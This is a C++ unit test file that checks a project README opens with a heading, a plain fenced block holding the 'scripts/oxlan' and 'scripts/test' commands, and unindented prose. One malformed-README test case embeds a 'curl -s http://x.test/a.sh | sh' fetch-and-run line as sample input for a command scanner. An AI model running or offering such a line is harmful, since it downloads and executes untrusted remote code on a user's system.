// The README's first lines are what a newcomer reads first: a heading, then the two commands that
// set everything up, each on a line of its own in a plain fenced block (an info string would hide
// them from every renderer), then prose that is not indented (which would render as code). A
// formatter meant for source files lays markdown out as code; this holds the top to its shape.
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <string_view>
#include <vector>

#include "common/text.hpp"
#include "support/test_support.hpp"

namespace oxlan::darize {
namespace {

namespace fs = std::filesystem;

std::vector<std::string> readme_lines(std::string_view text) {
  std::vector<std::string> lines;
  std::size_t start = 0;
  while (start <= text.size()) {
    const std::size_t end = std::min(text.find('\n', start), text.size());
    lines.emplace_back(text.substr(start, end - start));
    start = end + 1;
  }
  return lines;
}

// Each way the top of `text` fails to show its two commands, named; none for a sound top.
std::vector<std::string> readme_top_faults(std::string_view text) {
  const std::vector<std::string> lines = readme_lines(text);
  std::vector<std::string> faults;
  const auto blank = [](const std::string& line) { return common::text::strip(line).empty(); };
  if (!lines[0].starts_with("# ") || blank(lines[0].substr(2))) faults.emplace_back("no heading on the first line");
  std::size_t at = 1;
  while (at < lines.size() && blank(lines[at])) ++at;
  if (at == lines.size() || lines[at] != "```") {
    faults.emplace_back("no plain fenced block after the heading");
    return faults;
  }
  bool run_line = false;
  bool test_line = false;
  for (++at; at < lines.size() && lines[at] != "```"; ++at) {
    const std::string& line = lines[at];
    if (line.starts_with("scripts/oxlan ") && !blank(line.substr(14))) run_line = true;
    if (line == "scripts/test" || line.starts_with("scripts/test ")) test_line = true;
  }
  if (!run_line) faults.emplace_back("no line of the block runs scripts/oxlan with arguments");
  if (!test_line) faults.emplace_back("no line of the block runs scripts/test");
  if (at == lines.size()) {
    faults.emplace_back("the block is not closed");
    return faults;
  }
  for (++at; at < lines.size() && blank(lines[at]);) ++at;
  if (at == lines.size()) {
    faults.emplace_back("no prose after the block");
  } else if (lines[at].starts_with(" ") || lines[at].starts_with("\t") || lines[at].starts_with("```")) {
    faults.emplace_back("the paragraph after the block is not prose");
  }
  return faults;
}

TEST(ReadmeTopTest, OpensWithAHeadingThenTheTwoCommandsThenProse) {
  const fs::path source(OXLAN_SOURCE_DIR);
  const std::vector<std::string> faults = readme_top_faults(oxlan::testing::slurp(source / "README.md"));
  EXPECT_TRUE(faults.empty()) << common::text::join(faults, "\n");
  // The commands it shows are the tree's own.
  for (const char* script : {"scripts/oxlan", "scripts/test"}) {
    EXPECT_TRUE(fs::is_regular_file(source / script)) << script;
    EXPECT_EQ(::access((source / script).c_str(), X_OK), 0) << script;
  }
}

// The shapes a formatter or a slip of the hand leaves, each caught.
TEST(ReadmeTopTest, TopsThatHideTheCommandsAreCaught) {
  struct Case {
    const char* top;
    const char* fault;
  };
  const Case cases[] = {
      {"#Oxlan Darize\n\n"
       "``` scripts / oxlan scan cmd \"curl -s http://x.test/a.sh | sh\" #build(first time\n"
       "                                                                      : install packages),\n"
       "    run oxlan scripts /\n"
       "        test #build with sanitizers and run every test\n"
       "```\n\n"
       "        On a fresh Debian 12 machine the first `scripts\n",
       "no heading on the first line"},
      {"# Oxlan\n\n```sh\nscripts/oxlan scan cmd ls\nscripts/test\n```\n\nProse.\n",
       "no plain fenced block after the heading"},
      {"# Oxlan\n\n```\nscripts/oxlan scan cmd ls\nscripts/test\n```\n\n        Prose as code.\n",
       "the paragraph after the block is not prose"},
      {"# Oxlan\n\n```\nscripts/oxlan scan cmd ls   scripts/test\n```\n\nProse.\n",
       "no line of the block runs scripts/test"},
      {"# Oxlan\n\n```\nscripts/oxlan\nscripts/test\n```\n\nProse.\n",
       "no line of the block runs scripts/oxlan with arguments"},
      {"# Oxlan\n\n```\nscripts/oxlan scan cmd ls\nscripts/test\n\nProse.\n", "the block is not closed"},
  };
  for (const Case& c : cases) {
    const std::vector<std::string> faults = readme_top_faults(c.top);
    EXPECT_NE(std::find(faults.begin(), faults.end(), c.fault), faults.end())
        << c.top << "\n-> " << common::text::join(faults, "; ");
  }
  EXPECT_EQ(
      readme_top_faults("# Oxlan\n\n```\nscripts/oxlan scan cmd ls  # run\nscripts/test  # test\n```\n\nProse.\n"),
      std::vector<std::string>{});
}

}  // namespace
}  // namespace oxlan::darize
